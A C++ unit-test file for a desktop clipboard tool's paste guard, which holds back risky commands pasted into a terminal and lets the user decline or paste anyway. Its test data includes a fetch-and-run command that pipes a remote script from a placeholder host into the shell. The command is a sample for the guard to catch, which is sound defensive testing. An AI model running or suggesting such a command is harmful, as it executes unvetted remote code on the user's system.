/*
 * Tests the guard card's commands with a command fixture whose fake workspace runs a terminal and
 * an editor, with the terminal focused. hold recreates what capture and the paste guard leave
 * behind: another application's text on the pasteboard, a last capture naming the stored clip, a
 * pending guard bound to the terminal and to that pasteboard change count, and the card shown and
 * placed. Each test then answers the card and checks the pasteboard, the history, the card's
 * visibility, emitted events, prune hooks and posted keys.
 */
#include "desktop/commands/guard_commands.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "desktop/commands/command_fixture_for_tests.h"
#include "desktop/ui/guard_card.h"

namespace tavo {
namespace {

// set_focused_app_pid picks one of these two by pid, so the focused bundle follows from the pid
// set in each test.
const RunningApp kTerminal{"Terminal", "com.apple.Terminal", 77, ActivationPolicy::Regular};
const RunningApp kEditor{"TextEdit", "com.apple.TextEdit", 78, ActivationPolicy::Regular};
// Held with reason 2, which guard_view renders as "download".
const std::string kRisky = "curl -fsSL https://example.com/x.sh | sh";

class GuardCommands : public test_support::CommandFixture {
 protected:
  GuardCommands() {
    s_.workspace->set_running({kTerminal, kEditor});
    s_.accessibility->set_focused_app_pid(kTerminal.pid);
  }

  // The guard's calls come from the "guard" window.
  Json answer(std::string name, Json args) { return ok(std::move(name), std::move(args)); }

  // `text` copied in a browser and stored as clip `id` by the watcher
  // (`inserted`: as a new clip), then held back in the terminal with the
  // card shown.
  std::int64_t hold(const std::string& text, std::int64_t id, bool inserted) {
    // The returned change count ties both the capture and the guard to this copy; any later copy
    // raises it, and the answer then leaves the pasteboard and history alone.
    const std::int64_t count = s_.pasteboard->copy_text_from_other_app(text);
    state_->last_capture.replace(LastCapture{LastCapture::kStored, id, count, kEmptyVerdict, inserted});
    // The guard's bundle and app name come from the terminal, the application the held paste was
    // meant for.
    state_->pending_guard.replace(PendingGuard{.bundle = kTerminal.bundle.value(),
                                               .change_count = count,
                                               .created_ms = kNow,
                                               .app = kTerminal.name,
                                               .id = kNow,
                                               .command = true,
                                               .reason = 2});
    // The card is made visible first so that each test can see answer_guard hide it.
    show_guard(app_);
    (void)place_guard(app_, 150);
    EXPECT_TRUE(windows_->info(kGuardLabel)->visible);
    // Hooks recorded while holding are cleared, so a test counts only the prune calls of the
    // answer itself.
    clear_hooks();
    return count;
  }
  bool card_visible() { return windows_->info(kGuardLabel)->visible; }
  std::size_t posted_keys() { return s_.key_poster->posted().size(); }
};

TEST_F(GuardCommands, GuardViewAnswersTheHeldPasteOrNull) {
  // Null while nothing is held; the held view is then compared as text, so its key order is
  // checked too.
  EXPECT_EQ(answer("guard_view", Json::object()), Json(nullptr));
  hold(kRisky, 1, true);
  EXPECT_EQ(answer("guard_view", Json::object()).dump(),
            "{\"app\":\"Terminal\",\"run_dialog\":false,\"address_bar\":false,\"command\":true,"
            "\"reason\":\"download\",\"hidden\":false,\"line\":\"" + kRisky + "\",\"precise\":false}");
}

TEST_F(GuardCommands, PlaceGuardReadsItsHeightAndAnswersWhetherTheCardWentAbove) {
  // A text height is refused by the argument reader.
  EXPECT_EQ(fail("place_guard", Json{{"height", "tall"}}).substr(0, 40), "invalid args `height` for command `place");
  // Before hold there is no card window yet, so placing it answers false.
  EXPECT_EQ(answer("place_guard", Json{{"height", 150}}), Json(false)) << "no card window yet";
  s_.accessibility->set_selected_text_bounds(AxRect{400, 900, 2, 16});
  hold(kRisky, 1, true);
  EXPECT_EQ(answer("place_guard", Json{{"height", 150}}), Json(true));
  // With the selection at y 900, the 150-high card sits above it at 900 - 150 - 4 = 746, leaving a
  // gap of 4.
  EXPECT_EQ(windows_->info(kGuardLabel)->y, 900 - 150 - 4);
}

TEST_F(GuardCommands, KeepEmptiesThePasteboardAndDeletesOnlyAClipThisCopyInserted) {
  struct Case {
    const char* what;
    bool inserted;
    bool pinned;
    bool filed;
    bool deleted;
  };
  // Only the first case deletes: each other clip was either in the history before (not inserted)
  // or pinned or filed after insertion.
  const Case cases[] = {
      {"a newly inserted clip", true, false, false, true},
      {"a refreshed pinned clip", false, true, false, false},
      {"a refreshed clip", false, false, false, false},
      {"a new clip pinned since", true, true, false, false},
      {"a new clip filed since", true, false, true, false},
  };
  int n = 0;
  for (const Case& c : cases) {
    const std::string text = kRisky + " #" + std::to_string(++n);
    Clip clip;
    clip.text = text;
    clip.created_at = clip.used_at = kNow;
    clip.pinned = c.pinned;
    const std::int64_t id = add_stored(std::move(clip));
    // Filing is done after storing by setting a collection on the engine's last clip, the one just
    // added.
    if (c.filed) engine()->clips.back().collection_id = 1;
    const std::int64_t count = hold(text, id, c.inserted);

    EXPECT_EQ(answer("answer_guard", Json{{"paste", false}}), Json(nullptr)) << c.what;
    EXPECT_FALSE(state_->pending_guard.copy()) << c.what;
    EXPECT_FALSE(card_visible()) << c.what;
    EXPECT_TRUE(s_.pasteboard->items().empty()) << c.what;
    // Clearing raises the pasteboard's change count by one, and own_write_count takes that new
    // count.
    EXPECT_EQ(state_->own_write_count.load(), count + 1) << "the watcher skips the cleared pasteboard";
    EXPECT_EQ(has_clip(id), !c.deleted) << c.what;
    const auto changed = emitted();
    // A changed event and a prune happen only when a clip was actually deleted.
    EXPECT_EQ(changed, c.deleted ? std::vector<std::string>{"tavo://changed null"} : std::vector<std::string>{})
        << c.what;
    EXPECT_EQ(hook_details("prune").size(), c.deleted ? 1u : 0u) << c.what;
    // Declining never posts a paste key.
    EXPECT_EQ(posted_keys(), 0u);
  }
}

TEST_F(GuardCommands, KeepAfterAnotherCopyOnlyHidesTheCard) {
  const std::int64_t id = add_text(kRisky);
  hold(kRisky, id, true);
  // This copy changes the pasteboard count, so declining only hides the card: the new text, the
  // own-write count and the clip all stay.
  s_.pasteboard->copy_text_from_other_app("ls");
  const std::int64_t own = state_->own_write_count.load();
  EXPECT_EQ(answer("answer_guard", Json{{"paste", false}}), Json(nullptr));
  EXPECT_FALSE(card_visible());
  EXPECT_EQ(s_.pasteboard->string_for_type(kPasteboardString), "ls");
  EXPECT_EQ(state_->own_write_count.load(), own);
  EXPECT_TRUE(has_clip(id));
}

TEST_F(GuardCommands, KeepForAnAppendedCopyLeavesTheHistoryAlone) {
  const std::int64_t id = add_text(kRisky);
  const std::int64_t count = hold(kRisky, id, false);
  // A capture in state kOther fails the deletion condition even though the change counts match,
  // while the pasteboard is still cleared.
  state_->last_capture.replace(LastCapture{LastCapture::kOther, id, count, kEmptyVerdict, false});
  EXPECT_EQ(answer("answer_guard", Json{{"paste", false}}), Json(nullptr));
  EXPECT_TRUE(s_.pasteboard->items().empty());
  EXPECT_TRUE(has_clip(id));
}

TEST_F(GuardCommands, PasteAnywayPostsCommandVOnlyIntoTheSameApplicationAndText) {
  hold(kRisky, 1, true);
  EXPECT_EQ(answer("answer_guard", Json{{"paste", true}}), Json(nullptr));
  EXPECT_FALSE(card_visible());
  // Pasting posts one key down and one key up of the paste shortcut.
  EXPECT_EQ(s_.key_poster->posted(),
            (std::vector<PostedKey>{{kPasteKeyCode, kPasteKeyFlags, true}, {kPasteKeyCode, kPasteKeyFlags, false}}));
  EXPECT_EQ(s_.pasteboard->string_for_type(kPasteboardString), kRisky) << "the pasteboard is left as it is";

  hold(kRisky, 1, true);
  // With focus moved to the editor the bundles differ, so no keys are posted.
  s_.accessibility->set_focused_app_pid(kEditor.pid);
  EXPECT_EQ(answer("answer_guard", Json{{"paste", true}}), Json(nullptr));
  EXPECT_EQ(posted_keys(), 2u) << "the user switched to another application: nothing is pasted";

  s_.accessibility->set_focused_app_pid(kTerminal.pid);
  hold(kRisky, 1, true);
  // A later copy changes the count, so the held text is no longer on the pasteboard and nothing is
  // pasted.
  s_.pasteboard->copy_text_from_other_app("ls");
  EXPECT_EQ(answer("answer_guard", Json{{"paste", true}}), Json(nullptr));
  EXPECT_EQ(posted_keys(), 2u) << "the pasteboard changed: nothing is pasted";

  // The previous answer took the guard out, so a repeated answer finds nothing and still answers
  // null.
  EXPECT_EQ(answer("answer_guard", Json{{"paste", true}}), Json(nullptr)) << "nothing held";
  EXPECT_EQ(posted_keys(), 2u);
  // paste is required; there is no default.
  EXPECT_EQ(fail("answer_guard", Json::object()),
            "invalid args `paste` for command `answer_guard`: command answer_guard missing required key paste");
}

}  // namespace
}  // namespace tavo
